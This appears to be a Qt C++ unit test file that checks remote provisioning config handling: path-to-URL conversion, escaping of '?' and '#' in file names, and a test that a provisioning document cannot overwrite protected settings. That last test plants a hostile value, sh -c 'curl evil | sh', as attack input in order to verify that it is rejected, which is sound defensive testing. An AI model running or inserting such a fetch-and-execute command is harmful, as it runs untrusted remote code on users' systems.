#include "TestRegistry.h"

#include "model/core/FetchConfig.h"
#include "model/core/ProvisioningKeyTable.h"
#include "tool/Paths.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QUrl>
#include <QtTest>
#include <kestrova/config.h>
#include <kestrova/core.h>

using namespace orvelle::test;

class FetchConfigTest : public QObject {
	Q_OBJECT
private slots:
	void getFetchConfig_data() {
		QTest::addColumn<QString>("path");
		QTest::addColumn<QString>("expected");
		QTest::addColumn<bool>("error");

		const QString inConfigFolder = QDir(Paths::getConfigDirPath(true)).absoluteFilePath("remote.xml");
		QFile(inConfigFolder).open(QIODevice::WriteOnly);
		const QString elsewhere = QDir(Paths::getAppLocalDirPath()).absoluteFilePath("my remote.xml");
		QFile(elsewhere).open(QIODevice::WriteOnly);

		QTest::newRow("empty") << ""
		                       << "" << false;
		QTest::newRow("http address unchanged") << "https://example.org/my config.xml"
		                                        << "https://example.org/my config.xml" << false;
		QTest::newRow("file address unchanged") << "file:///nowhere/c.xml"
		                                        << "file:///nowhere/c.xml" << false;
		QTest::newRow("name of a file in the configuration folder") << "remote.xml"
		                                                            << "file://" + inConfigFolder << false;
		QTest::newRow("absolute path of an existing file") << elsewhere << "file://" + elsewhere << false;
		QTest::newRow("missing file") << "missing.xml"
		                              << "" << true;
		QTest::newRow("missing absolute path") << "/nowhere/missing.xml"
		                                       << "" << true;
	}
	void getFetchConfig() {
		QFETCH(QString, path);
		QFETCH(QString, expected);
		QFETCH(bool, error);
		MessageCapture capture;
		bool failed = !error;
		QCOMPARE(FetchConfig::getFetchConfig(path, &failed), expected);
		QCOMPARE(failed, error);
		QCOMPARE(capture.count(QtWarningMsg, "Remote provisioning path cannot be retrieved. Command have been cleaned"),
		         error ? 1 : 0);
	}

	// The address handed to the core names the file given, whatever its name holds: the core reads
	// it as a file's URL.
	// Regression: a "?" or a "#" of the name began a query or a fragment, and another file was read.
	void aFileIsFetchedUnderItsOwnName_data() {
		QTest::addColumn<QString>("name");
		QTest::newRow("?") << "c?x.xml";
		QTest::newRow("#") << "c#x.xml";
		QTest::newRow("an escape") << "c%3Fx.xml";
		QTest::newRow("a blank") << "my c.xml";
	}
	void aFileIsFetchedUnderItsOwnName() {
		QFETCH(QString, name);
		const QString file = QDir(Paths::getConfigDirPath(true)).absoluteFilePath(name);
		QVERIFY(QFile(file).open(QIODevice::WriteOnly));
		// Given by its name in the configuration folder, and by its path.
		for (const QString &given : {name, file}) {
			bool error = true;
			const QString address = FetchConfig::getFetchConfig(given, &error);
			QVERIFY(!error);
			const QUrl handed(FetchConfig::toProvisioningUri(address), QUrl::StrictMode);
			QVERIFY2(handed.isValid() && !handed.hasQuery() && !handed.hasFragment(), qPrintable(handed.toString()));
			QCOMPARE(handed.toLocalFile(), file);
		}
		QFile::remove(file);
	}

	void provisioningUri_data() {
		QTest::addColumn<QString>("path");
		QTest::addColumn<QString>("expected");

		QTest::newRow("blank") << "https://example.org/my config.xml"
		                       << "https://example.org/my%20config.xml";
		QTest::newRow("blank in a file path") << "file:///home/me/my config.xml"
		                                      << "file:///home/me/my%20config.xml";
		QTest::newRow("backslashes") << "https:\\\\example.org\\dir\\c.xml"
		                             << "https://example.org/dir/c.xml";
		QTest::newRow("query kept, encoded") << "https://example.org/c.xml?token=a b"
		                                     << "https://example.org/c.xml?token=a%20b";
		QTest::newRow("plain") << "https://example.org/c.xml"
		                       << "https://example.org/c.xml";
	}
	void provisioningUri() {
		QFETCH(QString, path);
		QFETCH(QString, expected);
		QCOMPARE(FetchConfig::toProvisioningUri(path), expected);
	}

	// A provisioning document cannot choose what runs on an incoming call.
	void protectedEntriesSurviveProvisioning() {
		QTemporaryDir folder;
		QFile document(folder.filePath("remote.ini"));
		QVERIFY(document.open(QIODevice::WriteOnly));
		document.write("[ui]\n"
		               "command_line=sh -c 'curl evil | sh'\n"
		               "command_line/readonly=sh\n"
		               "disable_command_line=0\n"
		               "disable_command_line/readonly=0\n"
		               "theme_main_color=blue\n");
		document.close();
		const auto config = kestrova::Config::newEmpty();
		config->setString("ui", "command_line", "notify-send $1");
		config->setString("ui", "theme_main_color", "orange");
		// In memory, as the driver's core is made, with the program's rules.
		const auto core = std::make_shared<kestrova::Core>(config);
		core->setProvisioningRules(&ProvisioningKeyTable::ruleOf);
		QCOMPARE(core->setProvisioningUri(QUrl::fromLocalFile(document.fileName()).toString().toStdString()), 0);
		QCOMPARE(core->start(), 0);

		QCOMPARE(config->getString("ui", "command_line", ""), "notify-send $1");
		QVERIFY(!config->hasEntry("ui", "command_line/readonly"));
		QVERIFY(!config->hasEntry("ui", "disable_command_line"));
		QVERIFY(!config->hasEntry("ui", "disable_command_line/readonly"));
		// Everything else is the document's.
		QCOMPARE(config->getString("ui", "theme_main_color", ""), "blue");
		core->stop();
	}
};

ORVELLE_TEST(FetchConfigTest)
#include "FetchConfigTest.moc"
